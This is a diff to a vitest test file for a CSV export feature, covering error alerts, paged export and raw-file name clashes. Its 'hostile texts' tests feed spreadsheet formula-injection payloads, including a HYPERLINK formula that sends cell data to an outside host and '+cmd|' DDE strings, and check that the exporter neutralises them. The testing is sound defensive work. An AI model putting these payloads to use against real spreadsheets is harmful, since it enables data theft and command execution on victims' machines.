@@ -1,7 +1,7 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { useDataFolder } from '../platform/files';
 import { memoryFolder, type MemoryFolder } from '../platform/filesTestkit';
-import { csvCell, dataFuncs, getData, SUMMARY_COLUMNS, textForm, type DataObj } from './dataFuncs';
+import { csvCell, dataFuncs, getData, inertRawText, setExportPageRows, SUMMARY_COLUMNS, textForm, type DataObj } from './dataFuncs';
 import { databaseFuncs, storeIdle } from './databaseFuncs';
 import { parseCsv } from '../../tests/support/csv';
 import { testStore, type TestStore } from './testStore';
@@ -72,8 +72,7 @@ async function insert(user: string, rec: Record<string, unknown>) {
 
 /** "Save local data", then every statement and file step that follows. */
 async function press() {
-  dataFuncs.saveLocalData();
-  await new Promise((r) => setTimeout(r, 0));
+  await dataFuncs.saveLocalData();
   await storeIdle();
   await dir.quiet();
 }
@@ -90,6 +89,7 @@ beforeEach(async () => {
 });
 afterEach(() => {
   useDataFolder(null);
+  setExportPageRows(500);
   vi.restoreAllMocks();
 });
 
@@ -250,11 +250,13 @@ describe('Save local data', () => {
     expect(dir.files.get('raw_ana_e3e_SRT_1772529310000.csv')).toBe(SRT_RAW);
   });
 
-  it('without a data folder shows "Error code: dsld9" once per file', async () => {
+  it('without a data folder says once that none of the files were written, and why', async () => {
     useDataFolder(null);
     await insert('ana', srt());
     await press();
-    expect(store.alerts).toEqual(['Error code: dsld9', 'Error code: dsld9', 'Error code: dsld9']);
+    expect(store.alerts).toEqual([
+      'Error code: dsld9. 0 of 3 files written; the rest were not, because the data folder could not be opened (Error: this browser has no private file system).',
+    ]);
   });
 
   it('a record that does not parse still gets its lines, with missing fields', async () => {
@@ -268,6 +270,14 @@ describe('Save local data', () => {
 });
 
 describe('hostile texts in an export', () => {
+  it.each([
+    ['\tFinal Score = 3\nLevel=1\tRT=312', '\tFinal Score = 3\nLevel=1\tRT=312'],
+    ['-7\t5\t-0.25\n+3 1e-3', '-7\t5\t-0.25\n+3 1e-3'],
+    ['a,=1+1,\t=cmd', "a,'=1+1,'\t=cmd"],
+    ['-11 +cmd|x!A0', "'-11 +cmd|x!A0"],
+    ['"@SUM(A1)",b', `"'@SUM(A1)",b`],
+  ])('a raw log %j is written %j: only pieces that could run as formulas change', (raw, want) => expect(inertRawText(raw)).toBe(want));
+
   it('open as text in every file: user ids, score names and values, answers and raw log pieces', async () => {
     const evil = '=HYPERLINK("http://x.example/?"&A1,"open")';
     await insert(evil, srt({ Scores: { '-meanRT': 342, meanRT: '+1+1', numTimeOuts: -2 }, Rawdata: 'e3e_SRT\t1\n@run,-4,=1+1,"=2+2"\n-7\tx' }));
@@ -283,6 +293,56 @@ describe('hostile texts in an export', () => {
     expect(parseCsv(dir.files.get('q_demo.csv')!)[1].slice(0, 3)).toEqual(["'@ben", '1772529600000', "'-1+1"]);
     const raw = [...dir.files.keys()].find((n) => n.startsWith('raw_') && n.includes('e3e_SRT'))!;
     expect(dir.files.get(raw)).toBe(`e3e_SRT\t1\n'@run,-4,'=1+1,"'=2+2"\n'-7\tx`);
+  });
+});
+
+describe('Save local data on many results', () => {
+  it("reads the rows a page at a time and writes each page's files before it reads the next", async () => {
+    setExportPageRows(4);
+    for (let k = 0; k < 10; k++) await insert(k % 2 ? 'ana' : 'ben', srt({ endTime: 1000 + k, Rawdata: `log ${k}` }));
+    // what the store hands out, and when each file is created
+    const events: string[] = [];
+    const run = store.engine.run;
+    store.engine.run = async (sql, binds) => {
+      const r = await run(sql, binds);
+      if (/\bFROM data\b/.test(sql)) events.push(`read ${r.rows.length}`);
+      return r;
+    };
+    const open = dir.getFileHandle.bind(dir);
+    dir.getFileHandle = (name, options) => {
+      if (options?.create && name.startsWith('raw_')) events.push(name);
+      return open(name, options);
+    };
+    await press();
+    store.engine.run = run;
+
+    // two passes over three pages, each at most one page of rows, then an empty read that ends each pass
+    expect(events.filter((e) => e.startsWith('read'))).toEqual(['read 4', 'read 4', 'read 2', 'read 0', 'read 4', 'read 4', 'read 2', 'read 0']);
+    const secondPass = events.slice(events.indexOf('read 0') + 1);
+    const page = (k: number) => `raw_${k % 2 ? 'ana' : 'ben'}_e3e_SRT_${1000 + k}.csv`;
+    expect(secondPass).toEqual([
+      'read 4', page(0), page(1), page(2), page(3),
+      'read 4', page(4), page(5), page(6), page(7),
+      'read 2', page(8), page(9),
+      'read 0',
+    ]);
+    const lines = dir.files.get('data.csv')!.split('\n');
+    expect(lines).toHaveLength(12);
+    expect(lines.slice(1, 11).map((l) => l.split(',')[22])).toEqual(Array.from({ length: 10 }, (_, k) => page(k)));
+    expect(dir.files.get('e3e_SRT.csv')!.split('\n')).toHaveLength(12);
+    expect(dir.files.get(page(9))).toBe('log 9');
+    expect(store.alerts).toEqual(['Saved 12 files to Exports']);
+  });
+
+  it('compares a result whose raw file name a result of an earlier page has taken', async () => {
+    setExportPageRows(2);
+    await insert('ana', srt({ endTime: 1 }));
+    await insert('ana', srt({ endTime: 2 }));
+    await insert('ana', srt({ endTime: 1 }));
+    await insert('ana', srt({ endTime: 1, Rawdata: 'another log' }));
+    await press();
+    expect(dir.files.get('raw_ana_e3e_SRT_1.csv')).toBe(SRT_RAW);
+    expect(store.alerts).toEqual(['Raw Data File Clash!', 'Saved 4 files to Exports']);
   });
 });
 
